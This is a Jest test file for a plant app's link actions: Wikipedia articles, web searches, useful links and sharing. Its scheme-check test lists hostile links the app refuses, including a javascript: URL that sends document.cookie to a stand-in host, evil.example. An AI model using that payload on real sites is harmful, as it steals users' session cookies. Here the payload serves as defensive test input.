/** @jest-environment node */
import { setLogSink } from '@/lib/log';
import type { ShareSheet } from '@/platform/share-sheet';
import type { UrlOpener } from '@/platform/url-opener';

import { detailRecord } from './__testing__/detail-record';
import {
  MISSING_SPECIES_NAME,
  openUsefulLink,
  openWebSearch,
  openWikipediaArticle,
  sharePlantWikipediaLink,
} from './detail-actions';

/**
 * The base addresses are passed in explicitly, so the expected strings don't depend on the app's
 * settings.
 */
const WIKI = 'https://en.wikipedia.org/wiki/';
const SEARCH = 'https://duckduckgo.com/?q=';

/**
 * One answer serves both questions: `false` stands for a device that can't open the page. The
 * comma expression records the address first and then returns the answer.
 */
function opener(answer = true): UrlOpener & { opened: string[] } {
  const opened: string[] = [];
  return { opened, canOpen: async () => answer, open: async (address) => (opened.push(address), answer) };
}

/**
 * Records each text with its subject and reports success, so an empty `shared` list proves that
 * the sheet was not called.
 */
function shareSheet(): ShareSheet & { shared: [string, string | undefined][] } {
  const shared: [string, string | undefined][] = [];
  return { shared, share: async (text, subject) => (shared.push([text, subject]), 'shared') };
}

let lines: string[] = [];
let restore: ReturnType<typeof setLogSink>;
beforeEach(() => {
  lines = [];
  // `setLogSink` hands back a value that is kept and passed in again after each test, so the
  // capturing sink doesn't outlive it.
  restore = setLogSink((line) => lines.push(line));
});
afterEach(() => setLogSink(restore));

describe('the Wikipedia article', () => {
  it('opens the article address with an underscore for the blank', async () => {
    const urls = opener();
    await openWikipediaArticle(detailRecord(), urls, WIKI);
    expect(urls.opened).toEqual(['https://en.wikipedia.org/wiki/Rosa_canina']);
  });

  it('raises an error naming the address when nothing opens it', async () => {
    // The article action supplies its own wording for the failure, "Wikipedia for" and the
    // address. The web search supplies none, so its message has the address alone.
    await expect(openWikipediaArticle(detailRecord(), opener(false), WIKI)).rejects.toThrow(
      'Could not launch Wikipedia for https://en.wikipedia.org/wiki/Rosa_canina',
    );
  });

  // A null name becomes an empty string, and the action logs and returns before it reaches the
  // opener. It resolves without an error, unlike sharing, which rejects.
  it('opens nothing for a record without a species name', async () => {
    const urls = opener();
    await openWikipediaArticle(detailRecord({ species: { name: null } }), urls, WIKI);
    expect(urls.opened).toEqual([]);
  });
});

describe('the web search', () => {
  it('searches for the species name, percent-encoded', async () => {
    const urls = opener();
    // The name is appended as it is and encoded when the page is launched: blanks become %20, and
    // × becomes its two UTF-8 bytes, %C3%97.
    await openWebSearch(detailRecord({ species: { name: 'Rosa × alba' } }), urls, SEARCH);
    expect(urls.opened).toEqual(['https://duckduckgo.com/?q=Rosa%20%C3%97%20alba']);
  });

  it('raises an error naming the address on failure', async () => {
    await expect(openWebSearch(detailRecord(), opener(false), SEARCH)).rejects.toThrow(
      'Could not launch https://duckduckgo.com/?q=Rosa%20canina',
    );
  });
});

describe('a useful link', () => {
  it('logs the link and opens it', async () => {
    const urls = opener();
    await openUsefulLink('https://www.gbif.org/species/3004010', urls);
    // The link is logged before the launch is tried, so it appears in the log for refused links as
    // well.
    expect(lines).toContain('===========https://www.gbif.org/species/3004010');
    expect(urls.opened).toEqual(['https://www.gbif.org/species/3004010']);
  });

  it.each([
    'javascript:fetch("//evil.example/"+document.cookie)',
    'intent://x#Intent;end',
    'file:///sdcard/a',
    'market://details?id=x',
  ])('is not opened when its scheme is not http(s): %s', async (link) => {
    // This opener would accept anything, so the empty list shows that the scheme check stopped the
    // link. The refusal resolves quietly and leaves only a log line; an http(s) page that can't be
    // opened raises an error.
    const urls = opener();
    await expect(openUsefulLink(link, urls)).resolves.toBeUndefined();
    expect(urls.opened).toEqual([]);
    expect(lines.some((line) => line.startsWith('Not opening'))).toBe(true);
  });

  it('raises an error naming the address when nothing opens it', async () => {
    await expect(openUsefulLink('http://tela-botanica.org/x', opener(false))).rejects.toThrow(
      'Could not launch http://tela-botanica.org/x',
    );
  });
});

describe('sharePlantWikipediaLink', () => {
  it('shares the address that opens the article, and a subject with the name as written', async () => {
    const sheet = shareSheet();
    await sharePlantWikipediaLink(detailRecord(), sheet, WIKI);
    expect(sheet.shared).toEqual([
      ['https://en.wikipedia.org/wiki/Rosa_canina', 'Learn more about Rosa canina on Wikipedia'],
    ]);
    const urls = opener();
    await openWikipediaArticle(detailRecord(), urls, WIKI);
    // Ties the two actions together: the address that was shared must be exactly the one the
    // article action opens for the same record.
    expect(urls.opened).toEqual([sheet.shared[0][0]]);
  });

  // Outer blanks are dropped and inner runs become one underscore. Characters with a meaning in an
  // address are encoded: a bare ? or # would end the path and start a query or fragment, and a
  // bare % could be read as an escape, so 100% becomes 100%25.
  it.each([
    ['Acer pseudoplatanus', 'Acer_pseudoplatanus'],
    ['Abies ×borisii-regis', 'Abies_%C3%97borisii-regis'],
    ['  Rosa   canina ', 'Rosa_canina'],
    ['Rosa 100% canina?#x', 'Rosa_100%25_canina%3F%23x'],
    ['Prunus "Kanzan"', 'Prunus_%22Kanzan%22'],
  ])('shares a valid address for %j', async (name, path) => {
    const sheet = shareSheet();
    await sharePlantWikipediaLink(detailRecord({ species: { name } }), sheet, WIKI);
    const [address] = sheet.shared[0];
    expect(address).toBe(`${WIKI}${path}`);
    // Parsing the address and writing it out again must change nothing, which shows that no
    // character was left for the URL parser to encode.
    expect(new URL(address).href).toBe(address);
  });

  // A name made only of blanks counts as missing, like an absent or empty one or a null record.
  // The sheet must stay untouched, so the check has to come before the share call.
  it.each([
    ['an absent name', detailRecord({ species: { author: 'L.' } })],
    ['an empty name', detailRecord({ species: { name: '' } })],
    ['a blank name', detailRecord({ species: { name: '  ' } })],
    ['no record', null],
  ])('fails for %s and shares nothing', async (_, record) => {
    const sheet = shareSheet();
    await expect(sharePlantWikipediaLink(record, sheet, WIKI)).rejects.toThrow(MISSING_SPECIES_NAME);
    expect(sheet.shared).toEqual([]);
  });
});
